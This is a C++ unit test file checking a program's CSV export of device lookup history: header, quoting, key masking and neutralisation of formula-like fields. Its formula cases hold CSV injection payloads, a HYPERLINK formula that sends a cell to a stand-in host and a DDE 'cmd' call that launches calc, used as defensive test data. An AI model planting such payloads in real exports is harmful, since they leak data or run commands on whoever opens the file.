/*
 * Checks the CSV form of the lookup history. Each test builds entries, turns them into bytes with
 * historyCsv and parses them back with testing::readCsv, so that fields are compared instead of
 * raw text. The tests cover the header row, the round trip of quotes, commas and line breaks,
 * quoting only where a field needs it, the leading apostrophe that stops a field from reading as a
 * formula, and an empty list. csvRow builds the expected row of an ordinary entry from the
 * program's own csvTime and maskedKey.
 */
#include "flows/history/history_csv.h"
#include "tests/flows/history/history_fixture.h"

#include <gtest/gtest.h>

namespace ftq {
namespace {

// The row an entry becomes; its FaceTime number ("+86 138 ...") reads as a formula.
QStringList csvRow(const LookupEntry &entry)
{
    // The apostrophe is added unconditionally here only because seriesEntry numbers contain spaces
    // after "+86"; a "+" followed by digits alone gets no mark, as the formula cases below show,
    // so this helper fits seriesEntry values only.
    return {csvTime(entry.time),
            maskedKey(entry.key),
            entry.model,
            entry.serial,
            entry.firstActivation,
            entry.lastRestore,
            QLatin1Char('\'') + entry.faceTimeNumber,
            entry.lookupsLeft,
            entry.reportRead ? QStringLiteral("是") : QStringLiteral("否")};
}

TEST(HistoryCsv, readsBackAsTheEntries)
{
    // Entry 3 is newer than entry 1 yet comes first, so the rows must follow the vector's order,
    // not the times.
    std::vector<LookupEntry> entries{testing::seriesEntry(3), testing::seriesEntry(1)};
    LookupEntry awkward = testing::seriesEntry(2);
    awkward.model = QStringLiteral("iPhone \"X\", 银色");
    // A CRLF, a lone LF and an embedded quote and comma: readCsv ends a row only on CRLF outside
    // quotes, so the row count below also proves these stayed inside quoted fields.
    awkward.firstActivation = QStringLiteral("line one\r\nline two\nthree");
    awkward.lastRestore = QString();
    // Plain digits do not read as a formula, so this comes back with no apostrophe (checked at
    // column 6).
    awkward.faceTimeNumber = QStringLiteral("8613800138000");
    entries.push_back(awkward);

    const QByteArray csv = historyCsv(entries);
    EXPECT_TRUE(csv.startsWith("\xEF\xBB\xBF\xE6\x9F\xA5")) << "UTF-8 with its mark, then 查";
    const std::vector<QStringList> rows = testing::readCsv(csv);
    // One header row plus one per entry; readCsv returns nothing on a missing byte order mark or
    // an open quote, so bad quoting fails here too.
    ASSERT_EQ(rows.size(), entries.size() + 1);
    EXPECT_EQ(
        rows[0],
        (QStringList{QStringLiteral("查询时间"), QStringLiteral("Key"), QStringLiteral("设备型号"),
                     QStringLiteral("序列号或IMEI"), QStringLiteral("首次激活日期"),
                     QStringLiteral("最后刷机激活日期"), QStringLiteral("FaceTime激活号码"),
                     QStringLiteral("剩余可用查询次数"), QStringLiteral("报告可读")}));
    // Only the two ordinary entries fit csvRow; the awkward one is checked field by field.
    for (std::size_t i = 0; i < 2; ++i)
        EXPECT_EQ(rows[i + 1], csvRow(entries[i])) << i;
    EXPECT_EQ(rows[3][2], awkward.model);
    EXPECT_EQ(rows[3][4], awkward.firstActivation);
    EXPECT_EQ(rows[3][5], QString());
    EXPECT_EQ(rows[3][6], awkward.faceTimeNumber);
    EXPECT_FALSE(csv.contains("KEY-3-ABCDEFGH")) << "the key goes out masked";
}

TEST(HistoryCsv, quotesOnlyWhatNeedsIt)
{
    LookupEntry entry = testing::seriesEntry(1);
    entry.model = QStringLiteral("a,b");
    entry.serial = QStringLiteral("say \"hi\"");
    entry.lookupsLeft = QStringLiteral("7");
    // Rows end in CRLF, so splitting on LF leaves the first data row with its trailing CR, which
    // the last check expects.
    const QByteArray line = historyCsv({&entry, 1}).split('\n').at(1);
    // A comma forces quotes; inner quotes are doubled inside quotes; "7" needs neither and stays
    // bare.
    EXPECT_TRUE(line.contains(",\"a,b\",\"say \"\"hi\"\"\",")) << line.toStdString();
    EXPECT_TRUE(line.contains(",7,")) << line.toStdString();
    EXPECT_TRUE(line.endsWith("\r"));
}

// What a user typed into the binding window comes back as the serial; a spreadsheet must show
// it, never run it. Plain phone numbers stay as they are.
TEST(HistoryCsv, fieldsThatReadAsFormulasAreNeutralised)
{
    // Each value goes in as the serial. Those starting with =, +, -, @, a tab or a CR get an
    // apostrophe, as do "+" or "-" alone and "+" followed by anything but digits; "+" with digits
    // only, plain digits, "=" not first, a leading space, a full-width equals sign and the empty
    // value pass unchanged.
    const struct
    {
        QString value;
        QString written;
    } cases[] = {
        {QStringLiteral("=1+1"), QStringLiteral("'=1+1")},
        {QStringLiteral("=HYPERLINK(\"http://x/?d=\"&B2,\"点击\")"),
         QStringLiteral("'=HYPERLINK(\"http://x/?d=\"&B2,\"点击\")")},
        {QStringLiteral("+1+cmd|' /C calc'!A0"), QStringLiteral("'+1+cmd|' /C calc'!A0")},
        {QStringLiteral("-2+3"), QStringLiteral("'-2+3")},
        {QStringLiteral("@SUM(A1:A9)"), QStringLiteral("'@SUM(A1:A9)")},
        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
        {QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1")},
        {QStringLiteral("+86 138 0013 8000"), QStringLiteral("'+86 138 0013 8000")},
        {QStringLiteral("+86-13800138000"), QStringLiteral("'+86-13800138000")},
        {QStringLiteral("+"), QStringLiteral("'+")},
        {QStringLiteral("-"), QStringLiteral("'-")},
        {QStringLiteral("+8613800138000"), QStringLiteral("+8613800138000")},
        {QStringLiteral("13800138000"), QStringLiteral("13800138000")},
        {QStringLiteral("356789101234567"), QStringLiteral("356789101234567")},
        {QStringLiteral("0012"), QStringLiteral("0012")},
        {QStringLiteral("a=1"), QStringLiteral("a=1")},
        {QStringLiteral(" =1+1"), QStringLiteral(" =1+1")},
        {QStringLiteral("＝1+1"), QStringLiteral("＝1+1")},
        {QString(), QString()},
    };
    // One entry per case, so rows[1] is that entry and column 3 holds the serial.
    for (const auto &c : cases) {
        LookupEntry entry = testing::seriesEntry(1);
        entry.serial = c.value;
        const std::vector<QStringList> rows = testing::readCsv(historyCsv({&entry, 1}));
        ASSERT_EQ(rows.size(), 2u) << c.value.toStdString();
        EXPECT_EQ(rows[1][3], c.written) << c.value.toStdString();
    }
}

// Zero entries still give the header, and readCsv accepts it: it has the byte order mark and ends
// in CRLF.
TEST(HistoryCsv, noEntries_isTheHeaderAlone)
{
    EXPECT_EQ(testing::readCsv(historyCsv({})).size(), 1u);
}

} // namespace
} // namespace ftq
